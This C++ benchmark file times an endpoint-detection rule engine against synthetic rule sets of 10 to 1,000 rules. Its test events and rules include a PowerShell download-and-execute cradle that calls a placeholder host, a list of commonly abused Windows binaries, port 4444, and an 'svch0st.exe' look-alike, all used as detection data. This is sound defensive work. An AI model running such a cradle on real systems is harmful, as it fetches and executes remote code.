// Events through a compiled rule set: CSystem::Evaluate for rule sets of
// 10, 100 and 1,000 synthetic rules, single thread. Each rule combines a few
// conditions of a realistic mix (texts, text lists, numbers, look-alikes,
// operation classes); the events cycle through process creations, a
// look-alike image, sockets and file creations.
#include <benchmark/benchmark.h>

#include <array>
#include <memory>
#include <string>
#include <vector>

#include "ioa/engine/rule_set.h"
#include "ioa/engine/tests/stream_writer.h"
#include "ioa/engine/tests/test_event.h"

namespace Vexo::Ioa {
namespace {

using Testing::MakeRuleId;
using Testing::StreamWriter;
using Testing::TestEvent;
using Testing::WriteReportAction;
using Testing::WriteTagAction;

// Rule fields.
constexpr uint32_t kRowOperation = 0;
constexpr uint32_t kRowCommandLine = 1;
constexpr uint32_t kRowParentPath = 3;
constexpr uint32_t kRowFileName = 4;
constexpr uint32_t kRowRemotePort = 10;
constexpr uint32_t kRowDirection = 11;
constexpr uint32_t kRowIsLike = 95;
// Parameter kinds.
constexpr uint32_t kNumber = 0;
constexpr uint32_t kText = 4;
constexpr uint32_t kTextList = 5;
constexpr uint32_t kNamedList = 6;
constexpr uint32_t kNumberList = 10;

constexpr uint64_t kSecond = 1'000'000'000;

std::u16string Numbered(std::u16string_view stem, uint32_t number) {
  std::u16string text(stem);
  for (char digit : std::to_string(number)) text.push_back(static_cast<char16_t>(digit));
  return text;
}

// Every this many rules of a family, one names what the events carry: most
// rules never match, as in a real rule set.
constexpr uint32_t kMatchingEvery = 50;

// Conditions 1-3 test the operation class; every rule adds two conditions of
// its own, in rotation over four families: texts, text lists, numbers and
// look-alikes.
StreamWriter SyntheticStream(uint32_t rules) {
  StreamWriter stream;
  stream.VersionRecord(1)
      .NamedListRecord(1, {u"powershell.exe", u"pwsh.exe", u"cmd.exe", u"wscript.exe", u"cscript.exe", u"mshta.exe",
                           u"rundll32.exe", u"regsvr32.exe"})
      .ConditionRecord(1, StreamWriter().Field(kRowOperation), 0x00, kNumber, StreamWriter().Varint(0))
      .ConditionRecord(2, StreamWriter().Field(kRowOperation), 0x00, kNumber, StreamWriter().Varint(10))
      .ConditionRecord(3, StreamWriter().Field(kRowOperation), 0x00, kNumber, StreamWriter().Varint(2));
  uint32_t next = 100;
  for (uint32_t rule = 0; rule < rules; ++rule) {
    const uint32_t a = next++;
    const uint32_t b = next++;
    const bool matching = rule / 4 % kMatchingEvery == 1;
    std::string text;
    switch (rule % 4) {
      case 0:  // texts: a command-line token, or the parent's path
        stream.ConditionRecord(a, StreamWriter().Field(kRowCommandLine), 0x03, kText,
                               StreamWriter().WString(matching ? u"-w hidden" : Numbered(u"-tok", rule)));
        stream.ConditionRecord(b, StreamWriter().SideField(kRowParentPath, 0), 0x01, kText,
                               StreamWriter().WString(u"\\winword.exe"));
        text = "1&(" + std::to_string(a) + "|" + std::to_string(b) + ")";
        break;
      case 1:  // lists: the image among a named list, the command line among tokens
        stream.ConditionRecord(a, StreamWriter().SideField(kRowFileName, 0), 0x00, kNamedList,
                               StreamWriter().Varint(1));
        stream.ConditionRecord(b, StreamWriter().Field(kRowCommandLine), 0x03, kTextList,
                               StreamWriter().WStringList({Numbered(u"-enc", rule), Numbered(u"frombase", rule),
                                                           matching ? u"downloadstring" : Numbered(u"dl", rule),
                                                           Numbered(u"-x", rule), Numbered(u"invoke-", rule)}));
        text = "1&" + std::to_string(a) + "&" + std::to_string(b);
        break;
      case 2:  // numbers: direction and remote ports
        stream.ConditionRecord(a, StreamWriter().Field(kRowDirection), 0x00, kNumber, StreamWriter().Varint(rule % 3));
        stream.ConditionRecord(b, StreamWriter().Field(kRowRemotePort), 0x00, kNumberList,
                               StreamWriter().NumberList({10000 + rule, 20000 + rule, matching ? 4444u : 30000 + rule,
                                                          40000 + rule % 1000, 50000 + rule % 1000}));
        text = "2&" + std::to_string(a) + "&" + std::to_string(b);
        break;
      default:  // look-alikes of system image names, the image not being one
        stream.ConditionRecord(a, StreamWriter()
                                      .Field(kRowIsLike)
                                      .Varint(85)
                                      .WStringList({matching ? u"svchost.exe" : Numbered(u"service", rule) + u".exe",
                                                    Numbered(u"host", rule) + u".exe"})
                                      .SideField(kRowFileName, 1),
                               0x00, kNumber, StreamWriter().Varint(1));
        stream.ConditionRecord(b, StreamWriter().SideField(kRowFileName, 1), 0x00, kTextList,
                               StreamWriter().WStringList({u"svchost.exe", u"lsass.exe", u"explorer.exe"}));
        text = "1&" + std::to_string(a) + "&!" + std::to_string(b);
        break;
    }
    const StreamWriter action = rule % 10 == 9 ? WriteTagAction(0, rule, 60)
                                               : WriteReportAction(MakeRuleId(static_cast<uint8_t>(rule)),
                                                                   {StreamWriter().Field(kRowCommandLine)});
    stream.RuleRecord(text, action);
  }
  return stream.EndRecord();
}

struct EventTemplate {
  uint32_t operation;
  std::u16string commandLine;
  std::u16string image;
  std::u16string target;
  uint32_t direction;
  uint16_t remotePort;
};

const EventTemplate kEvents[] = {
    {0, u"powershell.exe -nop -w hidden -c \"iex (new-object net.webclient).downloadstring('http://x/a')\"",
     u"C:\\Windows\\System32\\cmd.exe", u"C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe", 0, 0},
    {0, u"svch0st.exe -k netsvcs", u"C:\\Users\\u\\AppData\\Local\\Temp\\setup.exe",
     u"C:\\Users\\u\\AppData\\Local\\Temp\\svch0st.exe", 0, 0},
    {24, u"", u"C:\\Program Files\\Browser\\browser.exe", u"", 1, 4444},
    {201, u"", u"C:\\Windows\\explorer.exe", u"C:\\Users\\u\\Documents\\report.docx", 0, 0},
};

void BM_RuleSetEvaluate(benchmark::State& state) {
  const auto rules = static_cast<uint32_t>(state.range(0));
  auto ruleSet = VexoPtr<CSystem>::Adopt(new CSystem(nullptr));
  const StreamWriter stream = SyntheticStream(rules);
  if (!ruleSet->LoadSignatures(stream.Bytes().data(), stream.Size()) || ruleSet->Rules().size() != rules) {
    state.SkipWithError("the synthetic stream did not compile");
    return;
  }

  std::vector<std::unique_ptr<TestEvent>> events;
  uint64_t key = 0;
  for (const EventTemplate& t : kEvents) {
    auto& event = *events.emplace_back(std::make_unique<TestEvent>());
    ++key;
    event.Set(kFieldOperationType, t.operation)
        .Set(kFieldEventKey, key)
        .Set(kFieldActingProcessKey, uint64_t{500 + key})
        .Set(kFieldTargetProcessKey, uint64_t{900 + key})
        .Set(10, t.commandLine)
        .Set(kFieldCanonicalImagePath, t.image)
        .Set(kFieldCanonicalTargetPath, t.target)
        .Set(156, t.direction)
        .Set(159, t.remotePort)
        .SetTime(1'700'000'000 * kSecond);
  }

  size_t next = 0;
  size_t reports = 0;
  std::vector<MatchReport> matched;
  for (auto _ : state) {
    if (ruleSet->Evaluate(*events[next], matched)) reports += matched.size();
    next = (next + 1) % events.size();
  }
  benchmark::DoNotOptimize(reports);
  state.SetItemsProcessed(static_cast<int64_t>(state.iterations()));
  state.counters["ns_per_event"] =
      benchmark::Counter(1e-9, benchmark::Counter::kIsIterationInvariantRate | benchmark::Counter::kInvert);
  state.counters["ns_per_rule"] =
      benchmark::Counter(1e-9 * rules, benchmark::Counter::kIsIterationInvariantRate | benchmark::Counter::kInvert);
  state.counters["reports_per_event"] =
      benchmark::Counter(static_cast<double>(reports) / static_cast<double>(state.iterations()));
}
BENCHMARK(BM_RuleSetEvaluate)->Arg(10)->Arg(100)->Arg(1000);

}  // namespace
}  // namespace Vexo::Ioa
